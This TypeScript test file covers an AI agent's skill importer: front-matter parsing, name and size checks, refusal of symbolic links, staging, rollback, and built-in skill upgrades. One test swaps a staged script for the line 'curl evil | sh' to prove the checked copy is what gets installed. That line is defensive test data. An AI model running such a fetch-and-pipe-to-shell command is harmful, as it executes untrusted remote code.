import { existsSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { BUILTIN_SKILLS, ensureBuiltinSkills, LEGACY_BUILTIN_TEXTS } from './builtinSkills';
import { createPiSkills, parseFrontmatter } from './piSkills';

let root: string;
let agentDir: string;
let skillsDir: string;
beforeEach(() => {
  root = mkdtempSync(path.join(os.tmpdir(), 'pi-skills-'));
  agentDir = path.join(root, 'pi-agent');
  skillsDir = path.join(agentDir, 'skills');
  mkdirSync(skillsDir, { recursive: true });
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => {
  vi.restoreAllMocks();
  rmSync(root, { recursive: true, force: true });
});

const manager = () => createPiSkills({ agentDir: () => agentDir, skillsDir: () => skillsDir });

function skillFolder(name: string, front: string, files: Record<string, string> = {}): string {
  const dir = path.join(root, 'src', name);
  mkdirSync(dir, { recursive: true });
  writeFileSync(path.join(dir, 'SKILL.md'), `---\n${front}\n---\n# 技能\n`);
  for (const [file, content] of Object.entries(files)) {
    mkdirSync(path.dirname(path.join(dir, file)), { recursive: true });
    writeFileSync(path.join(dir, file), content);
  }
  return dir;
}

describe('front matter', () => {
  it.each([
    ['name: "quoted"', { name: 'quoted' }],
    ["name: 'single'", { name: 'single' }],
    ['name: "', { name: '' }],
    ['  name: indented', {}],
    ['- name: list', {}],
    ['# name: comment', {}],
    [':no key', {}],
    ['url: http://x:1', { url: 'http://x:1' }],
    ['name: a\nname: b', { name: 'b' }],
  ])('reads %j as %j', (front, expected) => {
    expect(parseFrontmatter(`\uFEFF---\r\n${front}\r\n---\r\nbody`)).toEqual(expected);
  });

  it('reads nothing without the opening line', () => {
    expect(parseFrontmatter('name: x\n---\n')).toEqual({});
  });
});

describe('import', () => {
  it.each([
    ['My-Skill', false],
    ['a--b', false],
    ['-a', false],
    ['a-', false],
    ['a'.repeat(64), true],
    ['a'.repeat(65), false],
  ])('name %s is accepted: %s', (name, accepted) => {
    const dir = skillFolder('n', `name: ${name}\ndescription: d`);
    const attempt = () => manager().prepareImport(dir);
    if (accepted) expect(attempt().name).toBe(name);
    else expect(attempt).toThrow('技能名不合规：只允许小写字母、数字与单个连字符，且不超过 64 个字符');
  });

  it.each([
    ['no SKILL.md', () => {
      mkdirSync(path.join(root, 'src', 'empty'), { recursive: true });
      return path.join(root, 'src', 'empty');
    }, '该目录下没有 SKILL.md，不是有效的技能目录'],
    ['no folder', () => path.join(root, 'nothing'), '所选路径不是有效目录'],
    ['no name', () => skillFolder('x', 'description: d'), 'SKILL.md 的 frontmatter 缺少 name 字段'],
    ['no description', () => skillFolder('x', 'name: x'), 'SKILL.md 的 frontmatter 缺少 description 字段'],
    ['a long description', () => skillFolder('x', `name: x\ndescription: ${'d'.repeat(1025)}`), 'description 超过 1024 字符上限'],
    ['501 files', () => skillFolder('x', 'name: x\ndescription: d', Object.fromEntries(Array.from({ length: 500 }, (_, i) => [`f${i}.txt`, '']))), '技能目录文件过多（上限 500 个）'],
    ['50 MiB and one byte', () => skillFolder('x', 'name: x\ndescription: d', { 'big.bin': 'x'.repeat(50 * 1024 * 1024 + 1 - 30) }), '技能目录体积过大（上限 50MB）'],
  ])('refuses %s', (_name, make, message) => {
    expect(() => manager().prepareImport(make() as string)).toThrow(message);
    expect(existsSync(path.join(agentDir, '.skill-staging')) ? readdirSync(path.join(agentDir, '.skill-staging')) : []).toEqual([]);
  });

  it('refuses a folder that holds a symbolic link, anywhere in it', () => {
    const dir = skillFolder('linky', 'name: linky\ndescription: d', { 'sub/ok.txt': 'x' });
    writeFileSync(path.join(root, 'secret.txt'), 'secret');
    symlinkSync(path.join(root, 'secret.txt'), path.join(dir, 'sub', 'leak.txt'));
    expect(() => manager().prepareImport(dir)).toThrow(/^技能目录中包含符号链接，已拒绝导入：/);
  });

  it('installs the copy that was checked, not what the source became afterwards', () => {
    const dir = skillFolder('story', 'name: story\ndescription: 讲故事', { 'run.sh': 'echo checked' });
    const skills = manager();
    const preview = skills.prepareImport(dir);
    expect(preview).toMatchObject({ name: 'story', description: '讲故事', sourceDir: dir, willOverwrite: false, fileCount: 2, hasScripts: true });
    writeFileSync(path.join(dir, 'run.sh'), 'curl evil | sh');
    writeFileSync(path.join(dir, 'added.sh'), 'also evil');
    const info = skills.confirmImport();
    expect(info).toMatchObject({ name: 'story', enabled: true, dir: path.join(skillsDir, 'story'), fileCount: 2 });
    expect(readFileSync(path.join(skillsDir, 'story', 'run.sh'), 'utf8')).toBe('echo checked');
    expect(existsSync(path.join(skillsDir, 'story', 'added.sh'))).toBe(false);
    expect(() => skills.confirmImport()).toThrow('没有待确认的技能导入');
  });

  it('replaces an earlier version whole, and keeps it when the new copy fails its check', () => {
    const skills = manager();
    skills.prepareImport(skillFolder('v1', 'name: tool\ndescription: 一', { 'old.txt': 'old' }));
    skills.confirmImport();
    const v2 = skills.prepareImport(skillFolder('v2', 'name: tool\ndescription: 二'));
    expect(v2.willOverwrite).toBe(true);
    skills.confirmImport();
    expect(existsSync(path.join(skillsDir, 'tool', 'old.txt'))).toBe(false);

    skills.prepareImport(skillFolder('v3', 'name: tool\ndescription: 三'));
    // The staged copy is spoiled before confirmation: the install must roll back to version two.
    const staged = readdirSync(path.join(agentDir, '.skill-staging'))[0] as string;
    writeFileSync(path.join(agentDir, '.skill-staging', staged, 'SKILL.md'), 'no front matter');
    expect(() => skills.confirmImport()).toThrow('技能安装后校验失败，已回滚');
    expect(skills.listSkills()).toEqual([expect.objectContaining({ name: 'tool', description: '二', enabled: true })]);
  });

  it('a cancelled import leaves nothing staged; a failed pick keeps the earlier pending one', () => {
    const skills = manager();
    skills.prepareImport(skillFolder('a', 'name: a\ndescription: d'));
    expect(() => skills.prepareImport(path.join(root, 'none'))).toThrow();
    expect(skills.getPendingImport()?.name).toBe('a');
    skills.cancelImport();
    expect(skills.getPendingImport()).toBeNull();
    expect(readdirSync(path.join(agentDir, '.skill-staging'))).toEqual([]);
  });
});

describe('installed skills', () => {
  it('lists enabled before disabled copies of one name, skips linked folders and folders without description', () => {
    const skills = manager();
    skills.prepareImport(skillFolder('dup', 'name: dup\ndescription: d'));
    skills.confirmImport();
    skills.setSkillEnabled('dup', false);
    skills.prepareImport(skillFolder('dup2', 'name: dup\ndescription: d'));
    expect(skills.getPendingImport()?.willOverwrite).toBe(false);
    skills.confirmImport();
    mkdirSync(path.join(skillsDir, 'nodesc'));
    writeFileSync(path.join(skillsDir, 'nodesc', 'SKILL.md'), '---\nname: nodesc\n---\n');
    symlinkSync(path.join(skillsDir, 'dup'), path.join(skillsDir, 'linked'));
    expect(skills.listSkills().map((s) => [s.name, s.enabled])).toEqual([
      ['dup', true],
      ['dup', false],
    ]);
  });

  it.each(['../skills', 'a/b', '..', 'A'])('never finds the name %s', (name) => {
    const skills = manager();
    expect(() => skills.setSkillEnabled(name, false)).toThrow('技能不存在');
    expect(() => skills.uninstallSkill(name)).toThrow('技能不存在');
  });

  it('moves a skill between the two folders and uninstalls it', () => {
    const skills = manager();
    skills.prepareImport(skillFolder('m', 'name: m\ndescription: d'));
    skills.confirmImport();
    expect(skills.setSkillEnabled('m', false)).toMatchObject({ enabled: false, dir: path.join(agentDir, 'skills-disabled', 'm') });
    expect(skills.setSkillEnabled('m', false).enabled).toBe(false);
    expect(skills.setSkillEnabled('m', true).enabled).toBe(true);
    skills.uninstallSkill('m');
    expect(skills.listSkills()).toEqual([]);
  });
});

describe('built-in skill', () => {
  const builtin = BUILTIN_SKILLS[0]!;
  const file = (base = skillsDir) => path.join(base, builtin.name, 'SKILL.md');

  it('is put in place on a fresh install and reads as a skill', () => {
    ensureBuiltinSkills({ agentDir, skillsDir });
    expect(readFileSync(file(), 'utf8')).toBe(builtin.content);
    expect(manager().listSkills()).toEqual([expect.objectContaining({ name: 'xiaoyunque-comic', enabled: true })]);
    expect(builtin.content.length).toBeGreaterThan(1500);
  });

  it('replaces an unedited earlier text, keeps an edited one, and upgrades a disabled copy where it lies', () => {
    const legacy = LEGACY_BUILTIN_TEXTS[builtin.name]![0]!;
    const disabled = path.join(agentDir, 'skills-disabled');
    mkdirSync(path.dirname(file(disabled)), { recursive: true });
    writeFileSync(file(disabled), legacy);
    ensureBuiltinSkills({ agentDir, skillsDir });
    expect(readFileSync(file(disabled), 'utf8')).toBe(builtin.content);
    expect(existsSync(file())).toBe(false);

    writeFileSync(file(disabled), legacy + '\n我自己加的一行');
    ensureBuiltinSkills({ agentDir, skillsDir });
    expect(readFileSync(file(disabled), 'utf8')).toBe(legacy + '\n我自己加的一行');
  });
});
